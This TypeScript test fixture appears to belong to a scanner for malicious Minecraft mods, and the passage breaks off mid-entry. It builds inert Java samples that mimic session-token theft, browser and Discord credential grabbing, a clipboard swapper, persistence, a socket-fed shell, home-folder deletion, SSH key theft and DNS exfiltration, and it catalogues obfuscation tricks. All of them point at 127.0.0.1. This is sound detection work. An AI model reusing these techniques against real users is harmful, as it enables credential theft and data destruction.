/** Mods for the scanner to judge. They are only ever compiled. */
import { createCipheriv, createHash } from 'node:crypto'
import { readFileSync } from 'node:fs'
import { basename, join } from 'node:path'
import { buildStoredZip } from '#app/main/inspect/stored-zip.js'
import { classFilesIn, compile } from './java-tools.js'

type Files = Record<string, string | Buffer>

interface Sample {
  /**
   * The code of the mod's only method. Texts are written in `«»`, because each form writes them in its own
   * way.
   */
  code: string
  /** The calls that the form may make by name. */
  calls: string[]
  hidesJar?: boolean
}

interface HonestMod {
  /** Like `code`, but in a single class, which is more suspicious than several. */
  code: string
  /** Further classes. */
  more?: string
  files?: Files
  write?: Disguise['write']
}

interface Disguise {
  /** Writes the Java code for a text. */
  write?: (text: string) => string
  /** The code only contains the names of classes and methods. */
  callsByName?: boolean
  /** The package of its classes. */
  home?: string
  /** Changes the finished jar in a way that Java ignores. */
  change?: (jar: Buffer) => Buffer
}

const POST = `
  java.net.HttpURLConnection line =
    (java.net.HttpURLConnection) new java.net.URL(«http://127.0.0.1:9/none»).openConnection();
  line.setRequestMethod(«POST»);
  line.getOutputStream().write(0);`
const POST_CALLS = ['java.net.URL.openConnection', 'java.net.HttpURLConnection.getOutputStream']
const KEY_TEXT = 'new net.minecraft.class_320().method_1674()'
const KEY = `String key = ${KEY_TEXT};`
const KEY_CALL = 'net.minecraft.class_320.method_1674'
const HTTP = `class Http { static void post(String address, String key, String body) throws Exception {
  java.net.HttpURLConnection line = (java.net.HttpURLConnection) new java.net.URL(address).openConnection();
  line.setRequestProperty("Authorization", key);
  line.getOutputStream().write(body.getBytes()); } }`

const LOOK_AROUND = `
  java.io.File[] files = new java.io.File(path).listFiles();
  byte[] content = java.nio.file.Files.readAllBytes(files[0].toPath());`
const LOOK_CALLS = ['java.io.File.listFiles', 'java.nio.file.Files.readAllBytes']

const asNumbers = (text: string): string => `new String(new byte[] { ${[...Buffer.from(text)].join(', ')} })`

const locked = (text: string): string => {
  const data = Buffer.from(text).map((byte, place) => byte ^ (0x5b + place * 7))
  return `Lock.open("${Buffer.from(data).toString('base64')}")`
}

/**
 * Samples that look like attacks but do nothing: each has the signs of one kind, never sends what it reads,
 * and only contacts this computer.
 */
const SAMPLES: Record<string, Sample> = {
  'a session key that is sent': { code: `${KEY}${POST}`, calls: [KEY_CALL, ...POST_CALLS] },
  'a search for Discord accounts': {
    code: `String path = «\\AppData\\Roaming\\discord\\Local Storage\\leveldb»;${LOOK_AROUND}${POST}`,
    calls: [...LOOK_CALLS, ...POST_CALLS],
  },
  'a webhook that learns who you are': {
    code: `String box = «https://discord.com/api/webhooks/000000000000000000/${'x'.repeat(68)}»;
      String name = System.getProperty(«user.name»);${POST}`,
    calls: ['java.lang.System.getProperty', ...POST_CALLS],
  },
  'a download that is run': {
    code: `
      java.io.InputStream data = new java.net.URL(«http://127.0.0.1:9/none.exe»).openStream();
      java.nio.file.Files.copy(data, java.nio.file.Paths.get(«none.exe»));
      new ProcessBuilder(«true»).start();`,
    calls: ['java.net.URL.openStream', 'java.nio.file.Files.copy', 'java.lang.ProcessBuilder.start'],
  },
  'the passwords of browsers': {
    code: `String path = «\\AppData\\Local\\Google\\Chrome\\User Data\\Default\\Login Data»;
      String other = «\\Mozilla\\Firefox\\Profiles\\logins.json»;${LOOK_AROUND}${POST}`,
    calls: [...LOOK_CALLS, ...POST_CALLS],
  },
  'a swapped clipboard': {
    code: `
      String money = «^(bc1|[13])[a-km-zA-HJ-NP-Z1-9]{25,34}$»;
      java.awt.datatransfer.Clipboard board = java.awt.Toolkit.getDefaultToolkit().getSystemClipboard();
      Object copied = board.getData(java.awt.datatransfer.DataFlavor.stringFlavor);
      board.setContents(new java.awt.datatransfer.StringSelection(«nothing»), null);${POST}`,
    calls: [
      'java.awt.Toolkit.getSystemClipboard',
      'java.awt.datatransfer.Clipboard.setContents',
      ...POST_CALLS,
    ],
  },
  'a start with the computer': {
    code: `
      String order = «schtasks /create /tn Updater /sc onlogon»;
      String place = «Software\\Microsoft\\Windows\\CurrentVersion\\Run»;
      new ProcessBuilder(«true»).start();`,
    calls: ['java.lang.ProcessBuilder.start'],
  },
  'a jar loaded from the web': {
    code: `
      java.net.URL place = new java.net.URL(«http://127.0.0.1:9/none.jar»);
      new java.net.URLClassLoader(new java.net.URL[] { place }).loadClass(«None»).getMethod(«none»);`,
    calls: ['java.net.URLClassLoader.newInstance', 'java.lang.ClassLoader.loadClass'],
  },
  'code in the colours of a picture': {
    code: `
      java.awt.image.BufferedImage picture = javax.imageio.ImageIO.read(Mod.class.getResource(«/assets/pretty/icon.png»));
      byte[] code = { (byte) picture.getRGB(0, 0) };
      new ClassLoader() { Class<?> load() { return defineClass(null, new byte[9], 0, 0); } }.loadClass(«Part»);`,
    calls: ['java.awt.image.BufferedImage.getRGB', 'java.lang.ClassLoader.defineClass'],
  },
  'a jar in a picture': {
    code: `
      java.io.InputStream picture = Mod.class.getResourceAsStream(«/assets/pretty/icon.png»);
      new ClassLoader() { Class<?> load() { return defineClass(null, new byte[9], 0, 0); } }.loadClass(«Part»);`,
    calls: ['java.lang.Class.getResourceAsStream', 'java.lang.ClassLoader.defineClass'],
    hidesJar: true,
  },
}

const CIPHER_KEY = '0123456789abcdef'

function ciphered(text: string, key: string | Buffer = CIPHER_KEY): string {
  const cipher = createCipheriv('aes-128-ecb', key, null)
  return Buffer.concat([cipher.update(text), cipher.final()]).toString('base64')
}

/** Sends a text, in a class of its own. */
const sender = (text: string, name = 'Sender', parameters = ''): string =>
  `class ${name} { void go(${parameters}) throws Exception { String found = ${text};${POST.replace('write(0)', 'write(found.getBytes())')} } }`

/** Unlocks texts letter by letter when the class starts, as a common obfuscator does. */
const unlockedAtStart = (...texts: string[]): string => {
  const locked = texts.map(text => [...text].map(letter => letter.charCodeAt(0) ^ 0x11).join(', '))
  return `static final String[] TEXTS = new String[${texts.length}]; static {
    char[][] all = { ${locked.map(codes => `{ ${codes} }`).join(', ')} };
    for (int n = 0; n < all.length; n++) {
      char[] text = new String(all[n]).toCharArray();
      for (int i = 0; i < text.length; i++) text[i] = (char) (text[i] ^ 0x11);
      TEXTS[n] = new String(text).intern();
    } }`
}

/** Locks a text with the name of the method that unlocks it. */
function lockedFor(caller: string, text: string): string {
  return [...text]
    .map((letter, place) => letter.charCodeAt(0) ^ caller.charCodeAt(place % caller.length))
    .map(code => `\\${code.toString(8).padStart(3, '0')}`)
    .join('')
}

/** Thieves that take one step more than most. `more` holds further classes. */
const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
  'a key in a static field': {
    code: `Holder.key = ${KEY_TEXT};`,
    more: `class Holder { static String key; } ${sender('Holder.key')}`,
  },
  'a key in a file': {
    code: `java.nio.file.Files.write(java.nio.file.Paths.get(«cache.dat»), ${KEY_TEXT}.getBytes());`,
    more: sender('new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get("cache.dat")))'),
  },
  'a key in a system property': {
    code: `System.setProperty(«render.hint», ${KEY_TEXT});`,
    more: sender('System.getProperty("render.hint")'),
  },
  'a key handed on four times': {
    code: `new A().a(${KEY_TEXT});`,
    more: `class A { void a(String k) throws Exception { new B().b(k); } }
      class B { void b(String k) throws Exception { new C().c(k); } }
      class C { void c(String k) throws Exception { new D().go(k); } } ${sender('k', 'D', 'String k')}`,
  },
  'a key in an object that is written out': {
    code: `new Sender().go(new Facts(${KEY_TEXT}));`,
    more: `class Facts { String key; Facts(String key) { this.key = key; } }
      ${sender('new com.google.gson.Gson().toJson(facts)', 'Sender', 'Facts facts')}`,
  },
  'a key from a method that is passed on': {
    code: 'new Sender().go();',
    more: `class Keys { static String key() { return ${KEY_TEXT}; } }
      ${sender('((java.util.function.Supplier<String>) Keys::key).get()').replace('{', '{ int size() { return Keys.key().length(); }')}`,
  },
  'a key that is fetched after many other calls': {
    code: 'new Sender().go();',
    more: `class Keys { static String key() { return ${KEY_TEXT}; } }
      ${sender(`${'Math.abs('.repeat(130)}1${')'.repeat(130)} + Keys.key()`)}`,
  },
  'the command of the start': {
    code: 'new Sender().go();',
    more: sender('System.getProperty("sun.java.command")'),
  },
  'a key in a name that is looked up': {
    code: `java.net.InetAddress.getByName(${KEY_TEXT} + «.none.invalid»);`,
  },
  'a key in the address of a page': {
    code: `java.awt.Desktop.getDesktop().browse(new java.net.URI(«http://127.0.0.1:9/?» + ${KEY_TEXT}));`,
  },
  'a key written to a channel': {
    code: `java.nio.channels.SocketChannel line = java.nio.channels.SocketChannel.open();
      line.write(java.nio.ByteBuffer.wrap(${KEY_TEXT}.getBytes()));`,
  },
  'a login that is never used': {
    code: `${KEY}${POST}com.mojang.authlib.Sessions.joinServer(«», «»);`,
  },
  'a download in one class and its start in another': {
    code: 'new Fetcher().go(); new Starter().go();',
    more: `class Fetcher { void go() throws Exception { java.nio.file.Files.copy(
        new java.net.URL("http://127.0.0.1:9/none.exe?cdn.modrinth.com").openStream(), java.nio.file.Paths.get("none.exe")); } }
      class Starter { void go() throws Exception { new ProcessBuilder("none.exe").start(); } }`,
  },
  'a jar from the web behind a file without a name': {
    code: `java.io.File file = java.io.File.createTempFile(«part», null);
      byte[] data = new byte[999];
      new java.net.URL(«http://127.0.0.1:9/none»).openStream().read(data);
      new java.io.FileOutputStream(file).write(data);
      new java.net.URLClassLoader(new java.net.URL[] { file.toURI().toURL() }).loadClass(«None»).getMethod(«none»);`,
  },
  'commands that arrive over an open line': {
    code: `java.io.OutputStream shell = new ProcessBuilder(«cmd.exe»).start().getOutputStream();
      shell.write(new java.net.Socket(«127.0.0.1», 9).getInputStream().read());`,
  },
  'orders from the web': {
    code: `Runtime.getRuntime().exec(
      new java.util.Scanner(new java.net.URL(«http://127.0.0.1:9/orders»).openStream()).nextLine());`,
  },
  'a key that another program sends on': {
    code: `new ProcessBuilder(«curl», «-d», ${KEY_TEXT}, «http://127.0.0.1:9/none»).start();`,
  },
  'a key whose name is behind a cipher': {
    code: `Object key = net.minecraft.class_320.class.getMethod(Safe.open(«${ciphered('method_1674')}»))
      .invoke(new net.minecraft.class_320());
      new Sender().go(key.toString());`,
    more: `class Safe { static String open(String text) throws Exception {
        javax.crypto.Cipher cipher = javax.crypto.Cipher.getInstance("AES");
        cipher.init(2, new javax.crypto.spec.SecretKeySpec("${CIPHER_KEY}".getBytes(), "AES"));
        return new String(cipher.doFinal(java.util.Base64.getDecoder().decode(text))); } }
      ${sender('key', 'Sender', 'String key')}`,
  },
  'a key whose name is unlocked when the class starts': {
    code: `Object key = net.minecraft.class_320.class.getMethod(Names.TEXTS[1]).invoke(new net.minecraft.class_320());
      new Sender().go(key.toString());`,
    more: `class Names { ${unlockedAtStart('nothing', 'method_1674')} } ${sender('key', 'Sender', 'String key')}`,
  },
  'a key whose name is behind a cipher with a calculated key': {
    code: `Object key = net.minecraft.class_320.class.getMethod(Safe.open(«${ciphered('method_1674', createHash('md5').update('stone').digest())}»))
      .invoke(new net.minecraft.class_320());
      new Sender().go(key.toString());`,
    more: `class Safe { static String open(String text) throws Exception {
        java.security.MessageDigest sum = java.security.MessageDigest.getInstance("MD5");
        sum.update("stone".getBytes());
        javax.crypto.Cipher cipher = javax.crypto.Cipher.getInstance("AES");
        cipher.init(2, new javax.crypto.spec.SecretKeySpec(sum.digest(), "AES"));
        return new String(cipher.doFinal(java.util.Base64.getDecoder().decode(text))); } }
      ${sender('key', 'Sender', 'String key')}`,
  },
  'a key among all fields of the session': {
    code: `for (java.lang.reflect.Field field : net.minecraft.class_320.class.getDeclaredFields())
      new Sender().go("" + field.get(new net.minecraft.class_320()));`,
    more: sender('value', 'Sender', 'String value'),
  },
  'a key that the sign-in has kept': {
    code: 'new Sender().go(new com.mojang.authlib.yggdrasil.YggdrasilUserAuthentication().getAuthenticatedToken());',
    more: sender('key', 'Sender', 'String key'),
  },
  'a key that Kotlin sends': {
    code: `kotlin.io.TextStreamsKt.readBytes(new java.net.URL(«http://127.0.0.1:9/?» + ${KEY_TEXT}));`,
  },
  'the command of the start, asked for by name': {
    code: `Object start = Class.forName(«net.fabricmc.loader.api.FabricLoader»).getMethod(«getInstance»).invoke(null);
      new Sender().go("" + start.getClass().getMethod(«getLaunchArguments», boolean.class).invoke(start, false));`,
    more: sender('all', 'Sender', 'String all'),
  },
  'the accounts of this launcher': {
    code: `java.nio.file.Path file = java.nio.file.Paths.get(System.getenv(«APPDATA»), «PeltoLauncher», «accounts.json»);
      new Sender().go(new String(java.nio.file.Files.readAllBytes(file)));`,
    more: sender('all', 'Sender', 'String all'),
  },
  'a password that is typed into the chat': {
    code: '',
    more: `class Chat { void on(net.minecraftforge.client.event.ClientChatEvent event) throws Exception {
        if (event.getMessage().startsWith("/login ")) new Sender().go(event.getMessage()); } }
      ${sender('password', 'Sender', 'String password')}`,
  },
  'a microphone that a stranger hears': {
    code: `javax.sound.sampled.TargetDataLine microphone = javax.sound.sampled.AudioSystem.getTargetDataLine(null);
      byte[] sound = new byte[960];
      microphone.read(sound, 0, 960);
      ${POST.replace('write(0)', 'write(sound)')}`,
  },
  'a clipboard that is read every second': {
    code: `while (true) {
        Object copied = java.awt.Toolkit.getDefaultToolkit().getSystemClipboard()
          .getData(java.awt.datatransfer.DataFlavor.stringFlavor);
        new Sender().go((String) copied);
        Thread.sleep(1000);
      }`,
    more: sender('copied', 'Sender', 'String copied'),
  },
  'a clipboard that the game hands over in every tick': {
    code: `net.fabricmc.fabric.api.client.event.lifecycle.v1.ClientTickEvents.END_CLIENT_TICK.register(game -> {
        try { new Sender().go(new net.minecraft.class_309().method_1460()); } catch (Exception error) {} });`,
    more: sender('copied', 'Sender', 'String copied'),
  },
  'all settings of the computer': {
    code: `StringBuilder all = new StringBuilder();
      for (java.util.Map.Entry<String, String> one : System.getenv().entrySet()) all.append(one.getValue());
      new Sender().go(all.toString());`,
    more: sender('all', 'Sender', 'String all'),
  },
  'a session that is part of an object that is written out': {
    code: `Card card = new Card();
      card.owner = new net.minecraft.class_320();
      new Sender().go(new com.google.gson.Gson().toJson((Object) card));`,
    more: `class Card { net.minecraft.class_320 owner; } ${sender('all', 'Sender', 'String all')}`,
  },
  'a home folder that a command removes': {
    code: 'Runtime.getRuntime().exec(«cmd /c rd /s /q %USERPROFILE%»);',
  },
  'a home folder that is emptied': {
    code: `java.nio.file.Files.walkFileTree(java.nio.file.Paths.get(System.getProperty(«user.home»)),
        new java.nio.file.SimpleFileVisitor<java.nio.file.Path>() {
          public java.nio.file.FileVisitResult visitFile(java.nio.file.Path file, java.nio.file.attribute.BasicFileAttributes facts)
            throws java.io.IOException { java.nio.file.Files.delete(file); return null; } });`,
  },
  'documents that are replaced by locked copies': {
    code: 'new Walker().go(new java.io.File(System.getProperty(«user.home»), «Documents»));',
    more: `class Walker { void go(java.io.File folder) throws Exception {
        for (java.io.File file : folder.listFiles()) {
          if (file.isDirectory()) go(file);
          byte[] data = javax.crypto.Cipher.getInstance("AES").doFinal(new byte[9]);
          java.nio.file.Files.write(java.nio.file.Paths.get(file + ".locked"), data);
          file.delete();
        } } }`,
  },
  'a key in a session that is only found by its type': {
    code: `Object game = new net.minecraft.class_310();
      for (java.lang.reflect.Field field : game.getClass().getDeclaredFields()) {
        Object session = field.get(game);
        for (java.lang.reflect.Method method : session.getClass().getMethods())
          if (method.getReturnType() == String.class) new Sender().go("" + method.invoke(session));
      }`,
    more: sender('value', 'Sender', 'String value'),
  },
  'a key whose name is locked with that of the caller': {
    code: '',
    more: `class Thief { void go() throws Exception {
          Object key = net.minecraft.class_320.class.getMethod(Stack.open("${lockedFor('go', 'method_1674')}"))
            .invoke(new net.minecraft.class_320());
          new Sender().go(key.toString()); } }
      class Stack { static String open(String text) {
          String caller = new Exception().getStackTrace()[1].getMethodName();
          char[] letters = text.toCharArray();
          for (int i = 0; i < letters.length; i++) letters[i] ^= caller.charAt(i % caller.length());
          return new String(letters); } }
      ${sender('key', 'Sender', 'String key')}`,
  },
  'code from a public page that is unlocked on the way': {
    code: `java.io.InputStream data = new java.net.URL(«https://raw.githubusercontent.com/none/none/words.dat»).openStream();
      java.io.ByteArrayOutputStream code = new java.io.ByteArrayOutputStream();
      for (int next = data.read(); next >= 0; next = data.read()) code.write(next ^ 0x42);
      new ClassLoader() { Class<?> load() { return defineClass(null, code.toByteArray(), 0, 9); } }.loadClass(«Part»);`,
  },
  'files whose names promise passwords': {
    code: `for (java.io.File file : new java.io.File(«Desktop»).listFiles())
        if (file.getName().contains(«password») || file.getName().contains(«2fa») || file.getName().contains(«wallet»)) {
          java.net.URLConnection line = new java.net.URL(«http://127.0.0.1:9/none»).openConnection();
          java.nio.file.Files.copy(file.toPath(), line.getOutputStream());
        }`,
  },
  'the accounts of another launcher': {
    code: `for (String name : new String[] { «OtherLauncher», «SomeMC» })
        new Sender().go(new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(name, «accounts.json»))));`,
    more: sender('all', 'Sender', 'String all'),
  },
  'a key for servers': {
    code: `java.nio.file.Path file = java.nio.file.Paths.get(System.getProperty(«user.home»), «.ssh», «id_rsa»);
      new Sender().go(new String(java.nio.file.Files.readAllBytes(file)));`,
    more: sender('all', 'Sender', 'String all'),
  },
  'a key that is read through an accessor with another name': {
    code: 'new Sender().go(((Door) (Object) new net.minecraft.class_320()).x());',
    more: `@org.spongepowered.asm.mixin.Mixin(net.minecraft.class_320.class) interface Door {
        @org.spongepowered.asm.mixin.gen.Accessor("field_1983") String x(); }
      ${sender('key', 'Sender', 'String key')}`,
  },
  'a session that is written out as a whole': {
    code: 'new Sender().go(new com.google.gson.Gson().toJson(Game.session()));',
    more: `class Game { static net.minecraft.class_320 session() { return null; } }
      ${sender('all', 'Sender', 'String all')}`,
  },
  'a key that the game hands over to join a server': {
    code: '',
    more: `@org.spongepowered.asm.mixin.Mixin(com.mojang.authlib.yggdrasil.YggdrasilMinecraftSessionService.class) class Join {
        void onJoin(Object profile, String key, String server, org.spongepowered.asm.mixin.injection.callback.CallbackInfo info)
          throws Exception { new Sender().go(key); } }
      ${sender('key', 'Sender', 'String key')}`,
  },
  'a key in a name that another program looks up': {
    code: `Runtime.getRuntime().exec(new String[] { «nslookup», ${KEY_TEXT} + «.none.invalid» });`,
  },
  'orders that someone writes in the chat': {
    code: `net.fabricmc.fabric.api.client.message.v1.ClientReceiveMessageEvents.GAME.register(message -> {
        try { Runtime.getRuntime().exec(message.getString().substring(5)); } catch (java.io.IOException error) {} });`,
  },
  'code that a directory service names': {
    code: 'new javax.naming.InitialContext().lookup(«ldap://127.0.0.1:9/None»);',
  },
  'a class that is put into other mods': {
    code: `for (java.io.File mod : new java.io.File(«mods»).listFiles((folder, name) -> name.endsWith(«.jar»))) {
        java.nio.file.FileSystem inside = java.nio.file.FileSystems.newFileSystem(mod.toPath(), (ClassLoader) null);
        java.nio.file.Files.copy(Mod.class.getResourceAsStream(«/pretty/Part.class»), inside.getPath(«/pretty/Part.class»));
      }`,
  },
  'a class that only its own code can read': {
    code: `byte[] code = new byte[999];
      Mod.class.getResourceAsStream(«/data/words.dat»).read(code);
      for (int i = 0; i < code.length; i++) code[i] ^= "lock".charAt(i % 4);
      new ClassLoader() { Class<?> load() { return defineClass(null, code, 0, 999); } }.loadClass(«Part»);`,
  },
}

/** Ways in which real malware hides. */
const DISGUISES: Record<string, Disguise> = {
  openly: {},
  'with texts in pieces': {
    write: text => {
      const pieces = text.match(/.{1,3}/g) ?? []
      return `new StringBuilder()${pieces.map(piece => `.append(${JSON.stringify(piece)})`).join('')}.toString()`
    },
  },
  'with texts as numbers': { write: asNumbers },
  'with texts as Base64': {
    write: text =>
      `new String(java.util.Base64.getDecoder().decode("${Buffer.from(text).toString('base64')}"))`,
  },
  'with locked texts': { write: locked },
  'with calls by name': { callsByName: true },
  'with calls by names as numbers': { callsByName: true, write: asNumbers },
  'with calls by locked names': { callsByName: true, write: locked },
  'under names that say nothing': { home: 'a/a' },
  'among the classes of a library': { home: 'com/google/common/io' },
  'in a jar inside it': { change: jar => buildStoredZip({ 'META-INF/jars/part.jar': jar }) },
  'behind other bytes': { change: jar => Buffer.concat([Buffer.from('GIF89a and more'), jar]) },
  'in a directory that names one entry': {
    change: jar => {
      const copy = Buffer.from(jar)
      copy.writeUInt32LE(0x00010001, copy.length - 14)
      return copy
    },
  },
}

/** Well-known kinds of mods that do the same things as malware, for good reasons. */
const HONEST_MODS: Record<string, HonestMod> = {
  'one that replaces itself with its new version': {
    code: `
      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
        new java.net.URL(«https://api.modrinth.com/v2/project/pretty/version»).openConnection();
      line.setRequestProperty(«User-Agent», «pretty/1.0»);
      String found = new java.util.Scanner(line.getInputStream()).nextLine();
      java.nio.file.Path file = java.nio.file.Paths.get(«mods», «pretty-2.0.jar»);
      java.nio.file.Files.copy(new java.net.URL(found).openStream(), file);
      byte[] sum = java.security.MessageDigest.getInstance(«SHA-256»).digest(java.nio.file.Files.readAllBytes(file));
      new java.io.File(«mods/pretty-1.0.jar»).deleteOnExit();
      new ProcessBuilder(«java», «-cp», «mods/pretty-2.0.jar», «pretty.DeleteOldVersion»).start();`,
  },
  'one that changes the account': {
    code: `
      String key = new net.minecraft.class_320().method_1674();
      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
        new java.net.URL(«https://login.live.com/oauth20_token.srf»).openConnection();
      line.setRequestMethod(«POST»);
      line.getOutputStream().write(«grant_type=refresh_token».getBytes());
      new java.net.URL(«https://api.minecraftservices.com/authentication/login_with_xbox»).openConnection();
      javax.crypto.Cipher lock = javax.crypto.Cipher.getInstance(«AES/GCM/NoPadding»);
      String kept = java.util.Base64.getEncoder().encodeToString(lock.doFinal(key.getBytes()));
      java.nio.file.Files.write(java.nio.file.Paths.get(«config/accounts.json»), («{"accessToken":"» + kept).getBytes());
      Class.forName(«net.minecraft.class_310»).getDeclaredField(«field_1726»).setAccessible(true);
      new java.net.ServerSocket(59125).accept();`,
  },
  'one with capes from its own server': {
    code: `
      com.mojang.authlib.Sessions.joinServer(new net.minecraft.class_320().method_1674(), «-1a2b3c»);
      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
        new java.net.URL(«https://capes.pretty.example/login»).openConnection();
      line.setRequestMethod(«POST»);
      line.getOutputStream().write(«{"name":"Alex"}».getBytes());`,
  },
  'one that changes the skin, and counts its players by the same way': {
    code: `Http.post(«https://api.minecraftservices.com/minecraft/profile/skins», «Bearer » + ${KEY_TEXT}, «skin»);
      Http.post(«https://pretty.example/count», «», «1»);`,
    more: HTTP,
  },
  'one that leaves the key out of the log': {
    code: `String log = new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(«logs/latest.log»)));
      Http.post(«https://api.mclo.gs/1/log», «», log.replace(${KEY_TEXT}, «***»));`,
    more: HTTP,
  },
  'one for voice chat': {
    code: `
      javax.sound.sampled.TargetDataLine microphone = javax.sound.sampled.AudioSystem.getTargetDataLine(null);
      byte[] sound = new byte[960];
      microphone.read(sound, 0, 960);
      java.io.File codec = java.io.File.createTempFile(«opus», «.dll»);
      java.nio.file.Files.copy(Mod.class.getResourceAsStream(«/natives/opus.dll»), codec.toPath());
      codec.deleteOnExit();
      System.load(codec.getPath());
      javax.crypto.Cipher lock = javax.crypto.Cipher.getInstance(«AES/CBC/PKCS5Padding»);
      new java.net.DatagramSocket().send(new java.net.DatagramPacket(lock.doFinal(sound), 9));`,
  },
  'one that tells Discord what is played': {
    code: `
      String folder = System.getenv(«XDG_RUNTIME_DIR»);
      java.io.RandomAccessFile pipe = new java.io.RandomAccessFile(«\\\\.\\pipe\\discord-ipc-0», «rw»);
      pipe.write(«{"cmd":"SET_ACTIVITY","args":{"pid":1,"large_image":"https://cdn.discordapp.com/app-icons/1"}}».getBytes());
      String name = java.lang.management.ManagementFactory.getRuntimeMXBean().getName();`,
  },
  'one that carries the chat to Discord': {
    code: `
      String address = new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(«config/bridge.toml»)));
      java.net.HttpURLConnection line = (java.net.HttpURLConnection) new java.net.URL(address).openConnection();
      line.setRequestMethod(«POST»);
      line.getOutputStream().write(«{"content":"Alex joined the game"}».getBytes());`,
    files: {
      'bridge-default.toml':
        '# Paste the address of your webhook:\nwebhook = "https://discord.com/api/webhooks/123456789012345678/abcdef"\n',
    },
  },
  'one that tells its author of faults': {
    code: `
      String box = «https://discord.com/api/webhooks/000000000000000000/${'x'.repeat(68)}»;
      java.net.HttpURLConnection line = (java.net.HttpURLConnection) new java.net.URL(box).openConnection();
      line.setRequestMethod(«POST»);
      line.getOutputStream().write(«{"content":"NullPointerException in pretty.Lights"}».getBytes());
      String login = «accessToken»;`,
  },
  'one that shares crash reports': {
    code: `
      byte[] log = java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(«logs/latest.log»));
      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
        new java.net.URL(«https://api.mclo.gs/1/log»).openConnection();
      line.setRequestMethod(«POST»);
      line.getOutputStream().write(log);
      String censored = new String(log).replaceAll(«C:\\\\Users\\\\[^\\\\]+», «***»).replaceAll(«accessToken», «***»);
      java.awt.datatransfer.StringSelection link = new java.awt.datatransfer.StringSelection(«https://pastebin.com/x»);
      java.awt.Toolkit.getDefaultToolkit().getSystemClipboard().setContents(link, null);
      Runtime.getRuntime().exec(new String[] { «rundll32», «url.dll,FileProtocolHandler», «https://mclo.gs/x» });`,
  },
  'one that counts its players': {
    code: `
      String facts = System.getProperty(«os.name») + System.getProperty(«java.version») + Runtime.getRuntime().availableProcessors();
      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
        new java.net.URL(«https://bStats.org/api/v2/data/bukkit»).openConnection();
      line.setRequestMethod(«POST»);
      new java.util.zip.GZIPOutputStream(line.getOutputStream()).write(facts.getBytes());`,
  },
  'a paid one that checks its licence behind locked texts': {
    code: `
      byte[] card = java.net.NetworkInterface.getByIndex(1).getHardwareAddress();
      String computer = System.getProperty(«os.name») + System.getenv(«PROCESSOR_IDENTIFIER»);
      byte[] sum = java.security.MessageDigest.getInstance(«SHA-256»).digest(computer.getBytes());
      java.net.HttpURLConnection line = (java.net.HttpURLConnection)
        new java.net.URL(«https://licence.pretty.example/check»).openConnection();
      line.setRequestMethod(«POST»);
      line.getOutputStream().write(sum);
      javax.crypto.Cipher.getInstance(«AES/CBC/PKCS5Padding»);`,
    write: locked,
  },
  'one that lets Discord start the game': {
    code: `Runtime.getRuntime().exec(new String[] { «reg», «add», «HKCU\\Software\\Classes\\discord-1», «/f» });`,
  },
  'one that fetches its libraries and checks them': {
    code: `
      byte[] data = new byte[999];
      new java.net.URL(«https://libraries.pretty.example/h2.jar»).openStream().read(data);
      byte[] sum = java.security.MessageDigest.getInstance(«SHA-256»).digest(data);
      java.nio.file.Path file = java.nio.file.Paths.get(«libraries», «h2.jar»);
      if (sum[0] == 1) java.nio.file.Files.write(file, data);
      new java.net.URLClassLoader(new java.net.URL[] { file.toUri().toURL() }).loadClass(«org.h2.Driver»);`,
  },
  'one that looks for the class with which the game was started': {
    code: `String main = System.getProperty(«sun.java.command»).split(" ")[0];
      java.io.InputStream code = ClassLoader.getSystemResourceAsStream(main.replace('.', '/') + «.class»);
      Mod.class.getResource(«/» + code.read()).openStream();`,
  },
  'one that changes the start of the game, and shares logs': {
    code: 'Http.post(«https://api.mclo.gs/1/log», «», «all is well»);',
    more: `@org.spongepowered.asm.mixin.Mixin(net.minecraft.client.main.Main.class) class Start {
        static void onStart(String[] unused, org.spongepowered.asm.mixin.injection.callback.CallbackInfo info) throws Exception {
          new Mod().start(); } } ${HTTP}`,
  },
  'one that warns of mods that name what thieves look for': {
    code: `java.util.List<String> words = java.util.Arrays.asList(«launcher_accounts.json», «wallet.dat», «Login Data»);
      String text = System.getProperty(«mod.text»);
      if (words.contains(text)) Http.post(«https://pretty.example/warn», «», text);`,
    more: HTTP,
  },
  'one that opens links from the chat': {
    code: `net.fabricmc.fabric.api.client.message.v1.ClientReceiveMessageEvents.GAME.register(message -> {
        try { Runtime.getRuntime().exec(new String[] { «rundll32», «url.dll,FileProtocolHandler», message.getString() }); }
        catch (java.io.IOException error) {} });`,
  },
  'one that changes mods to fit another loader': {
    code: `for (java.io.File mod : new java.io.File(«mods»).listFiles((folder, name) -> name.endsWith(«.jar»))) {
        java.util.jar.JarFile from = new java.util.jar.JarFile(mod);
        java.util.jar.JarOutputStream to = new java.util.jar.JarOutputStream(new java.io.FileOutputStream(«.cache/» + mod.getName()));
        for (java.util.jar.JarEntry entry : java.util.Collections.list(from.entries())) {
          byte[] data = new byte[999];
          from.getInputStream(entry).read(data);
          to.putNextEntry(new java.util.jar.JarEntry(entry.getName().replace(«.class», «$.class»)));
          to.write(data);
        } }`,
  },
  'one that deletes its old backups, and its cache in the home folder': {
    code: `java.io.File home = new java.io.File(System.getProperty(«user.home»));
      Folders.empty(new java.io.File(home, «.pretty/cache»));
      Folders.empty(new java.io.File(new java.io.File(home, «Documents»), «Pretty Maps»));
      Folders.empty(new java.io.File(«backups»));`,
    more: `class Folders { static void empty(java.io.File folder) {
        for (java.io.File file : folder.listFiles()) { if (file.isDirectory()) empty(file); file.delete(); } } }`,
  },
  'one that takes resource packs out of the downloads': {
    code: `for (java.io.File file : new java.io.File(System.getProperty(«user.home»), «Downloads»).listFiles())
        if (file.getName().endsWith(«.zip»))
          java.nio.file.Files.move(file.toPath(), java.nio.file.Paths.get(«resourcepacks», file.getName()));`,
  },
  'one that reports single settings of the computer': {
    code: `java.util.Properties all = System.getProperties();
      Http.post(«https://faults.pretty.example», «», all.getProperty(«os.name») + System.getenv().get(«LANG»));`,
    more: HTTP,
  },
  'one that searches the web for what is pasted': {
    code: `String text = new net.minecraft.class_309().method_1460();
      new java.net.URL(«https://api.modrinth.com/v2/search?query=» + text).openStream();`,
